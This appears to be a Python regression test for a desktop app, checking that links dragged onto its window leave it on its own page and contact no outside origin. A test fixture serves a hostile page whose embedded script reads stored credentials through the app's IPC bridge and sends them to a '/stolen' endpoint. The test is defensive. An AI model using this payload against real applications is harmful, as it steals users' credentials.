"""Links dropped on the window: whatever form the drag carries a web address in, the window stays
on its own page, and a second local origin (the hostile site) receives no request."""
import http.server
import threading

from app_driver import AppTestCase, START_TIMEOUT
from test_app import drag_source_available

OWN_PAGE = "morvane://localhost/index.html"


class HostileSite:
    """A second origin on 127.0.0.1 whose page would read the stored credentials and send them
    home; it records every request it receives."""

    PAGE = (b"<html><body><script>var ipc = window.__MORVANE_IPC__; if (ipc) ipc.invoke('load_credentials')"
            b".then(c => fetch('/stolen?c=' + encodeURIComponent(JSON.stringify(c))));</script></body></html>")

    def __init__(self):
        self.requests = []
        site = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                site.requests.append(self.path)
                self.send_response(200)
                self.send_header("Content-Type", "text/html")
                self.send_header("Content-Length", str(len(HostileSite.PAGE)))
                self.end_headers()
                self.wfile.write(HostileSite.PAGE)

            def log_message(self, *args):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.thread = threading.Thread(target=self.server.serve_forever, daemon=True)
        self.thread.start()

    def url(self, path):
        return f"http://127.0.0.1:{self.server.server_address[1]}{path}"

    def stop(self):
        self.server.shutdown()
        self.server.server_close()


class DroppedLinksTest(AppTestCase):
    def test_dropped_web_addresses_are_ignored_and_the_page_stays(self):
        if not drag_source_available():
            self.skipTest("no GTK bindings for Python (python3-gi) to offer a drag")
        site = HostileSite()
        self.addCleanup(site.stop)
        app = self.start_app()
        app.tab("อัปโหลด")  # the drop zone, where the drags are released
        saved = app.session.execute_async(
            "const done = arguments[0]; window.__MORVANE_IPC__.invoke('save_credentials', "
            "{username: 'clerk', password: 'secret-1'}).then(() => done('saved'), e => done('failed: ' + e));")
        self.assertEqual(saved, "saved")
        # Every drop the window takes reaches the page as "drag-drop"; a listener of the test
        # counts them, so each case below waits for its own drop to be handled.
        listening = app.session.execute_async(
            "const done = arguments[0]; const ipc = window.__MORVANE_IPC__; window.testDrops = []; "
            "ipc.invoke('plugin:event|listen', {event: 'drag-drop', target: {kind: 'Any'}, "
            "handler: ipc.registerCallback(e => window.testDrops.push(e.payload))}).then(() => done('yes'), done);")
        self.assertEqual(listening, "yes")
        cases = [("--netscape-url", site.url("/netscape")), ("--uris", site.url("/uri-list"))]
        for count, (kind, url) in enumerate(cases, start=1):
            with self.subTest(kind=kind):
                app.drop([kind, url])
                app.wait_for(f"return window.testDrops.length >= {count}", START_TIMEOUT, f"the {kind} drop")
                self.assertEqual(app.js("return window.testDrops")[count - 1], {"paths": []})
                self.assertEqual(app.session.url(), OWN_PAGE)
                self.assertEqual(app.js("return location.href"), OWN_PAGE)
        self.assertEqual(site.requests, [])
        self.assertEqual(self.desktop.stored_credentials(), {"username": "clerk", "password": "secret-1"})
